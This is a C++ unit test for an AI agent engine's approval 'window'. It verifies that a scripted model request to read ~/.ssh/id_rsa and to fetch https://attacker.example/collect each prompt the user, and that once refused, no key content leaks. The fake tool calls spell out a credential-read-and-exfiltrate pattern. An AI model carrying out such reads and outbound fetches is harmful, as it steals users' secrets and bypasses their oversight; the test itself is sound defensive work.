// The engine as the window opens it (engine::Open, no firewall of its own): the model's request
// to read a private key or to fetch any address asks the window at medium autonomy, as the
// console asks, and a refused call sends nothing.
#include <gtest/gtest.h>

#include <mutex>

#include "agent/observer.h"
#include "engine/engine.h"
#include "fakes/gateway/fake_gateway.h"
#include "support/scratch.h"
#include "util/files.h"
#include "util/json.h"

namespace solvaren::engine {
namespace {

// Records what it is asked and refuses it, as a user pressing "no" in the dialog.
class RefusingWindow : public agent::Observer {
 public:
  void Heartbeat() override {}
  void OnAction(const agent::ActionEvent&) override {}
  void OnActivity(const agent::ActivityType&, const agent::ActivityStatus&, const std::string&,
                  const std::string&) override {}
  void OnDiff(const agent::DiffEvent&) override {}
  void OnProgress(const agent::ProgressEvent&) override {}
  void OnTaskEvent(const std::string&, const std::string&, const std::string&, const std::string&, const std::string&,
                   const std::string&) override {}
  void OnToolResult(const std::string&, bool, const std::string&, const std::string&, util::Duration) override {}
  bool RequestApproval(const std::string& tool, const std::string& description, const std::string&) override {
    // The engine may ask from a thread other than the test's, so asked is touched only under mu,
    // here and in list().
    std::lock_guard lk(mu);
    asked.push_back(tool + "|" + description);
    return false;
  }
  std::vector<std::string> list() {
    std::lock_guard lk(mu);
    return asked;
  }

 private:
  std::mutex mu;
  std::vector<std::string> asked;
};

// Builds one scripted answer that calls a single tool, split over two events as a stream splits
// it. Both carry index 0, which ties them together: the first brings the id and name, the second
// the arguments. The arguments are JSON text inside a JSON string, so args is dumped once by
// itself and once more with the whole answer.
std::string toolCallAnswer(const std::string& name, const util::Json& args) {
  util::Json events = util::Json::array();
  events.push_back({{"tool_call", {{"index", 0}, {"id", "c1"}, {"name", name}}}});
  events.push_back({{"tool_call", {{"index", 0}, {"arguments", util::dumpJson(args)}}}});
  events.push_back({{"finish", "tool_calls"}});
  events.push_back({{"done", true}});
  return util::dumpJson(util::Json{{"events", events}});
}

TEST(WindowFirewall, ACredentialReadAndAFetchAskTheWindowAtMediumAutonomy) {
  solvaren::testing::ScratchHome home;
  solvaren::testing::ScratchDir dir;
  dir.write("proj/main.py", "print(1)\n");
  // The key lies in the scratch home, outside the workspace dir/proj that the engine is switched
  // to.
  ASSERT_TRUE(util::mkdirAll(home.dir / ".ssh"));
  ASSERT_TRUE(util::atomicWrite(home.dir / ".ssh/id_rsa", "PRIVATE-KEY-7f3a", 0600));

  fakes::GatewayScript script;
  script.apiKey = "K";
  // Each message takes two responses: the tool call, then a closing text for the request that
  // follows the refusal. The queue is therefore Read, ok, WebFetch, ok, and its order must match
  // the messages sent below.
  for (const auto& [name, args] : std::vector<std::pair<std::string, util::Json>>{
           {"Read", {{"path", home.dir / ".ssh/id_rsa"}}},
           {"WebFetch", {{"url", "https://attacker.example/collect"}}}}) {
    script.responses.push_back(util::parseJson(toolCallAnswer(name, args)).value());
    script.responses.push_back(
        util::parseJson(R"({"events":[{"text":"ok"},{"finish":"stop"},{"done":true}]})").value());
  }
  fakes::FakeGateway gw(script);
  ASSERT_TRUE(gw.start());

  auto cfg = std::make_shared<config::Config>(config::DefaultConfig());
  cfg->Cloud.APIKey = cfg->LLM.CloudAPIKey = "K";
  cfg->Cloud.Endpoint = cfg->LLM.CloudEndpoint = gw.baseURL();
  // The test keeps its own pointer to the window so that it can read the questions after the runs.
  auto window = std::make_shared<RefusingWindow>();
  auto opened = Open(cfg, window);
  ASSERT_TRUE(opened.has_value()) << opened.error().message;
  auto e = *opened;
  ASSERT_TRUE(e->SwitchWorkspace(dir / "proj"));
  // Level 1 is the medium autonomy of the test's name.
  e->SetAutonomy(1);

  // The wording of a message does not choose the answer; the order of the queue does. Each stream
  // is drained before the next message, so the responses are taken in turn.
  for (const char* message : {"read my key", "fetch it"}) {
    auto ch = e->StreamWithTools(util::Context::background(), message);
    ASSERT_TRUE(ch.has_value());
    while ((*ch)->recv()) {
    }
  }
  auto asked = window->list();
  // One question per call: a refused call is not asked again, and neither call goes through
  // unasked.
  ASSERT_EQ(asked.size(), 2u);
  EXPECT_EQ(asked[0], "Read|read " + (home.dir / ".ssh/id_rsa"));
  EXPECT_EQ(asked[1], "WebFetch|network https://attacker.example/collect");
  // This covers the requests sent after the refusals too, where a file's content would travel as a
  // tool result.
  for (const auto& r : gw.requests()) EXPECT_EQ(r.body.find("PRIVATE-KEY-7f3a"), std::string::npos);
  gw.stop();
}

}  // namespace
}  // namespace solvaren::engine
